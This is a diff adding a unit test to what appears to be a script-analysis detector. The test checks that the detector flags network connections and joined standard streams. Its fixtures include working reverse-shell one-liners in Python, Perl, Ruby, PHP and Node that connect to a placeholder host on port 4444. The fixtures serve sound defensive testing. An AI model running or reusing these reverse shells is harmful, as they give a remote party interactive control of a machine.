@@ -527,5 +527,51 @@ TEST(ScriptReader, CapabilitiesInEveryLanguage) {
     }
 }
 
+// A connection the program opens, and its standard streams joined to a descriptor: together a
+// shell driven from the network, in whichever language it is written.
+TEST(ScriptReader, ConnectionsAndJoinedStreamsInEveryLanguage) {
+    const struct {
+        const char* name;
+        Language language;
+        std::string program;
+        bool connects, joins;
+    } cases[] = {
+        {"python dup2 and an interactive shell", Language::python,
+         "import socket,subprocess,os\ns=socket.socket()\ns.connect(('h.example.invalid',4444))\n"
+         "os.dup2(s.fileno(),0)\nsubprocess.call(['/bin/sh','-i'])\n",
+         true, true},
+        {"python pty", Language::python,
+         "import socket,pty\ns=socket.create_connection(('h.example.invalid',4444))\n"
+         "pty.spawn('/bin/bash')\n",
+         true, true},
+        {"perl duplicating opens", Language::perl,
+         "use Socket;socket(S,PF_INET,SOCK_STREAM,0);connect(S,$a);open(STDIN,\">&S\");"
+         "exec(\"/bin/sh -i\");\n",
+         true, true},
+        {"ruby descriptors in a shell's command line", Language::ruby,
+         "f=TCPSocket.open('h.example.invalid',4444).to_i\n"
+         "exec sprintf('/bin/sh -i <&%d >&%d 2>&%d',f,f,f)\n",
+         true, true},
+        {"php fsockopen", Language::php,
+         "<?php $s=fsockopen('h.example.invalid',4444);exec('/bin/sh -i <&3 >&3 2>&3');", true,
+         true},
+        {"node pipes a shell's streams", Language::javascript,
+         "var net=require('net'),cp=require('child_process'),sh=cp.spawn('/bin/sh',[]);\n"
+         "var c=new net.Socket();c.connect(4444,'h.example.invalid',function(){c.pipe(sh.stdin);"
+         "sh.stdout.pipe(c);});\n",
+         true, true},
+        {"a database connection", Language::python,
+         "import sqlite3\nc=sqlite3.connect('cache.db')\nprint(c)\n", true, false},
+        {"stderr to stdout", Language::perl, "open(STDERR, \">&STDOUT\");\nprint 1;\n", false,
+         true},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const Reading reading = read(c.program, c.language, decode);
+        EXPECT_EQ(reading.connects, c.connects);
+        EXPECT_EQ(reading.stdioJoinLine != 0, c.joins);
+    }
+}
+
 }  // namespace
 }  // namespace quillon::analysis::script
